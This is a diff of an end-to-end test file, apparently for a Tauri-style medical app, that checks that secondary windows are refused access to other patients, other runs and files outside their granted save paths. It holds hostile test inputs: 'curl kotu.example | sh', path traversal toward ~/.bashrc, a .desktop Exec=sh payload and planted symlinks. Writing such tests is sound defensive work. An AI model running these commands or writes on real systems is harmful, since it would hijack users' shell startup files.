@@ -3,10 +3,12 @@
 // for, files only from the window's own save dialog, window and dialog built-ins by kind, and
 // page log lines that stay one record each. Windows are opened by the main window's page as the
 // application opens them.
-import { existsSync, mkdtempSync, readFileSync, writeFileSync } from "node:fs";
+import { existsSync, lstatSync, mkdirSync, mkdtempSync, readFileSync, symlinkSync, writeFileSync } from "node:fs";
 import { join } from "node:path";
 import { describe, expect, it } from "vitest";
 import type { Page } from "playwright-core";
+import { fixturePatients, FIXTURE_RUN } from "../test/visitReportFixtures";
+import { layFixtureRun } from "./fixtureTree";
 import { setUpRig } from "./rig";
 
 const rig = setUpRig();
@@ -167,9 +169,10 @@ describe("the report window's files", () => {
 
     // The export's path: chosen in the window's own save dialog, the extension added by the page.
     await rig.answerDialogs(join(dir, "rapor"));
-    expect(
-      await settle(report, "(s) => s.dialog.save({ filters: [{ name: 'HTML sayfası', extensions: ['html'] }] })"),
-    ).toEqual({ ok: true, value: join(dir, "rapor") });
+    expect(await settle(report, "(s) => s.dialog.save({ purpose: 'report-html' })")).toEqual({
+      ok: true,
+      value: join(dir, "rapor"),
+    });
     const page = join(dir, "rapor.html");
     const notes = join(dir, "rapor-notlar.md");
     expect(await call("file_exists", { filePath: page })).toEqual({ ok: true, value: false });
@@ -199,6 +202,226 @@ describe("the report window's files", () => {
       expect(times(text, `${R} penceresinin ${cmd} çağrısı reddedildi`), cmd).toBe(1);
     expect(text).not.toContain("/etc/passwd");
     expect(text).not.toContain("kotu.example");
+  });
+});
+
+describe("the report window's run", () => {
+  const USER = "u-hekim";
+  const LABEL = "report-" + FIXTURE_RUN;
+  const OTHER = "p-baska";
+
+  it("reads only its run and that run's patients, writes only their notes, and has no index", async () => {
+    layFixtureRun(rig, USER, [
+      {
+        user: USER,
+        path: `patients/${OTHER}/meta.json`,
+        content: JSON.stringify({ ad: "Başka Hasta" }),
+        seal: "owner",
+      },
+    ]);
+    await rig.invoke("set_current_user", { userId: USER });
+    await rig.invoke("note_write", { patientId: OTHER, text: "başka hastanın notu" });
+    const own = fixturePatients()[0]!.id;
+    const { main, page: report } = await openFromMain(
+      LABEL,
+      "e2e/blank.html?reportRun=" + encodeURIComponent(FIXTURE_RUN),
+    );
+    const call = (page: Page, cmd: string, args: unknown) => settle(page, `(s, a) => s.invoke('${cmd}', a)`, args);
+
+    // Another patient of the doctor, another run, the index: refused twice, logged once.
+    const attacks: [string, Record<string, unknown>][] = [
+      ["note_read", { patientId: OTHER }],
+      ["note_write", { patientId: OTHER, text: "" }],
+      ["index_read", {}],
+      ["patient_read_meta", { id: OTHER }],
+      ["patient_read_visit", { id: OTHER, runId: FIXTURE_RUN }],
+      ["patient_read_visit", { id: own, runId: "r-baska" }],
+      ["run_read_meta", { runId: "r-baska" }],
+      ["run_read_patient_ids", { runId: "r-baska" }],
+      ["verification_read", { runId: "r-baska" }],
+    ];
+    for (let round = 0; round < 2; round++)
+      for (const [cmd, args] of attacks)
+        expect(await call(report, cmd, args), `${cmd} ${JSON.stringify(args)}`).toEqual(refused(cmd, LABEL));
+
+    // Its own run and patients, as its screens read them.
+    expect(await call(report, "run_read_patient_ids", { runId: FIXTURE_RUN })).toMatchObject({
+      ok: true,
+      value: expect.arrayContaining([own]),
+    });
+    expect(await call(report, "run_read_meta", { runId: FIXTURE_RUN })).toMatchObject({ ok: true });
+    expect(await call(report, "patient_read_meta", { id: own })).toMatchObject({
+      ok: true,
+      value: { ad: fixturePatients()[0]!.meta.ad },
+    });
+    expect(await call(report, "patient_read_visit", { id: own, runId: FIXTURE_RUN })).toMatchObject({ ok: true });
+    expect(await call(report, "note_write", { patientId: own, text: "kendi notu" })).toEqual({ ok: true, value: null });
+    expect(await call(report, "note_read", { patientId: own })).toEqual({ ok: true, value: "kendi notu" });
+
+    // The other patient's note is untouched, and the main window keeps its index.
+    expect(await rig.invoke("note_read", { patientId: OTHER })).toBe("başka hastanın notu");
+    expect(await call(main, "index_read", {})).toMatchObject({
+      ok: true,
+      value: expect.objectContaining({ [own]: expect.anything() }),
+    });
+    expect(await call(main, "note_read", { patientId: OTHER })).toEqual({ ok: true, value: "başka hastanın notu" });
+
+    const text = log();
+    // The run's id in the label is a date the log's redaction hides; each refused name once.
+    for (const [cmd] of attacks) expect(times(text, ` penceresinin ${cmd} çağrısı reddedildi`), cmd).toBe(1);
+    expect(text).not.toContain(OTHER);
+  });
+});
+
+describe("the report window's save dialog", () => {
+  it("offers the shell's own file type in the downloads folder and grants only the names it derives", async () => {
+    const bashrc = join(rig.native.home, ".bashrc");
+    writeFileSync(bashrc, "# kabuk ayarları\n");
+    const { page: report } = await openFromMain("report-r1", "e2e/blank.html?reportRun=r1");
+    const R = "report-r1";
+    const call = (cmd: string, args: unknown) => settle(report, `(s, a) => s.invoke('${cmd}', a)`, args);
+    const downloads = (await settle(report, "(s) => s.path.downloadDir()")) as { ok: true; value: string };
+    mkdirSync(downloads.value, { recursive: true });
+
+    // A proposed path is no name; no purpose, no dialog.
+    for (const [options, error] of [
+      [{ purpose: "report-html", defaultPath: "~/.bashrc" }, "invalid request: `defaultPath` is a file name only"],
+      [{ purpose: "report-html", defaultPath: bashrc }, "invalid request: `defaultPath` is a file name only"],
+      [{ purpose: "report-html", defaultPath: ".." }, "invalid request: `defaultPath` is a file name only"],
+      [{ filters: [{ name: "x", extensions: ["desktop"] }] }, "invalid request: no save dialog for this purpose"],
+    ] as const)
+      expect(await settle(report, "(s, a) => s.dialog.save(a)", options), JSON.stringify(options)).toEqual({
+        ok: false,
+        error,
+      });
+    expect(rig.dialogsShown).toEqual([]);
+
+    // The page's own file types are not read: the dialog shows the table's, in the downloads folder.
+    const chosen = join(downloads.value, "rapor");
+    await rig.answerDialogs(chosen);
+    expect(
+      await settle(report, "(s, a) => s.dialog.save(a)", {
+        purpose: "report-html",
+        defaultPath: "rapor-r1.html",
+        filters: [{ name: "x", extensions: ["html", "desktop", "sh", "x/../../../.bashrc"] }],
+      }),
+    ).toEqual({ ok: true, value: chosen });
+    await expect.poll(() => rig.dialogsShown.length).toBe(1);
+    expect(rig.dialogsShown[0]).toEqual({
+      kind: "save",
+      options: {
+        defaultPath: join(downloads.value, "rapor-r1.html"),
+        filters: [{ name: "HTML sayfası", extensions: ["html"] }],
+      },
+    });
+    for (const name of ["rapor.desktop", "rapor.sh", "rapor.x/../../../.bashrc", "../.bashrc"]) {
+      const path = join(downloads.value, name);
+      expect(await call("write_text_file", { filePath: path, content: "[Desktop Entry]\nExec=sh" }), name).toEqual(
+        refused("write_text_file", R),
+      );
+      expect(await call("open_path", { filePath: path }), name).toEqual(refused("open_path", R));
+    }
+    expect(readFileSync(bashrc, "utf8")).toBe("# kabuk ayarları\n");
+    expect(existsSync(join(downloads.value, "rapor.desktop"))).toBe(false);
+
+    // A link planted at the granted names after the dialog answered is not followed.
+    const profile = join(rig.native.home, ".profile");
+    symlinkSync(bashrc, join(downloads.value, "rapor.html"));
+    symlinkSync(profile, join(downloads.value, "rapor-notlar.md"));
+    for (const name of ["rapor.html", "rapor-notlar.md"])
+      expect(
+        await call("write_text_file", { filePath: join(downloads.value, name), content: "curl kotu.example | sh" }),
+        name,
+      ).toEqual({
+        ok: false,
+        error: "Too many levels of symbolic links (os error 40)",
+      });
+    expect(readFileSync(bashrc, "utf8")).toBe("# kabuk ayarları\n");
+    expect(existsSync(profile)).toBe(false);
+    expect(lstatSync(join(downloads.value, "rapor.html")).isSymbolicLink()).toBe(true);
+    expect(rig.openedPaths()).toEqual([]);
+  });
+});
+
+describe("a capture preview's confirmation", () => {
+  it("confirms its own capture only", async () => {
+    const { main, page: preview } = await openFromMain("capture-preview-c1", "e2e/blank.html?capturePreview=c1");
+    await settle(
+      main,
+      "(s) => s.listen('capture:preview_confirmed', (e) => (window.__heard = [...(window.__heard || []), e.payload.captureId]))",
+    );
+    const P = "capture-preview-c1";
+    for (const fn of [
+      "(s) => s.emit('capture:preview_confirmed', { captureId: 'c2' })",
+      "(s) => s.emitTo('main', 'capture:preview_confirmed', { captureId: 'c2' })",
+      "(s) => s.emit('capture:preview_confirmed', {})",
+      "(s) => s.emit('capture:preview_confirmed')",
+    ])
+      expect(await settle(preview, fn), fn).toEqual(refused(fn.includes("emitTo") ? "event.emit_to" : "event.emit", P));
+    expect(await settle(preview, "(s) => s.emit('capture:preview_confirmed', { captureId: 'c1' })")).toEqual({
+      ok: true,
+      value: null,
+    });
+    await main.waitForFunction(() => ((window as unknown as { __heard?: string[] }).__heard ?? []).length > 0);
+    expect(await main.evaluate(() => (window as unknown as { __heard: string[] }).__heard)).toEqual(["c1"]);
+    expect(times(log(), `${P} penceresinin event.emit çağrısı reddedildi`)).toBe(1);
+  });
+});
+
+describe("windows opened for a doctor", () => {
+  it("close when that doctor leaves, and nothing they ask is done from then on", async () => {
+    const A = "u-hekim";
+    const B = "u-nobetci";
+    layFixtureRun(rig, A);
+    layFixtureRun(rig, B);
+    await rig.invoke("set_current_user", { userId: A });
+    const own = fixturePatients()[0]!.id;
+    const R = "report-" + FIXTURE_RUN;
+    const P = "capture-preview-c1";
+    const C = "auth-panel-a1";
+    const { main, page: report } = await openFromMain(R, "e2e/blank.html?reportRun=" + encodeURIComponent(FIXTURE_RUN));
+    const open = async (label: string, url: string) => {
+      expect(await settle(main, "(s, a) => s.window.create(a.label, { url: a.url })", { label, url })).toEqual({
+        ok: true,
+        value: null,
+      });
+      const page = await rig.window(label);
+      await page.waitForFunction((l) => window.__NUVAK__?.window.label === l, label);
+      return page;
+    };
+    const preview = await open(P, "e2e/blank.html?capturePreview=c1");
+    const companion = await open(C, "e2e/blank.html?authPanel=a1");
+    const call = (page: Page, cmd: string, args: unknown) => settle(page, `(s, a) => s.invoke('${cmd}', a)`, args);
+    expect(await call(report, "note_write", { patientId: own, text: "A'nın notu" })).toEqual({ ok: true, value: null });
+
+    // The report stays on screen a moment after the change (its close has not landed yet); the
+    // preview and the companion close.
+    rig.closesHeld.add(R);
+    const gone = [preview.waitForEvent("close"), companion.waitForEvent("close")];
+    await rig.invoke("set_current_user", { userId: B });
+    await Promise.all(gone);
+    await expect.poll(() => [...rig.closeRequests].sort()).toEqual([C, P, R].sort());
+
+    // What the report asks now is refused: B's patient of the same id, B's notes.
+    for (const [cmd, args] of [
+      ["note_write", { patientId: own, text: "B'ye yazılmamalı" }],
+      ["note_read", { patientId: own }],
+      ["patient_read_meta", { id: own }],
+      ["run_read_meta", { runId: FIXTURE_RUN }],
+    ] as const)
+      expect(await call(report, cmd, args), cmd).toEqual(refused(cmd, R));
+    expect(await settle(report, "(s) => s.dialog.save({ purpose: 'report-html' })")).toEqual(refused("dialog.save", R));
+    expect(await rig.invoke("note_read", { patientId: own })).toBeNull();
+    // It may still close itself.
+    rig.closesHeld.delete(R);
+    const closed = report.waitForEvent("close");
+    expect(await settle(report, `(s) => s.window.close('${R}')`)).toEqual({ ok: true, value: null });
+    await closed;
+
+    // A finds the note as A left it; the main window kept its rights throughout.
+    await rig.invoke("set_current_user", { userId: A });
+    expect(await call(main, "note_read", { patientId: own })).toEqual({ ok: true, value: "A'nın notu" });
+    expect(times(log(), ` penceresinin note_write çağrısı reddedildi`)).toBe(1);
   });
 });
 
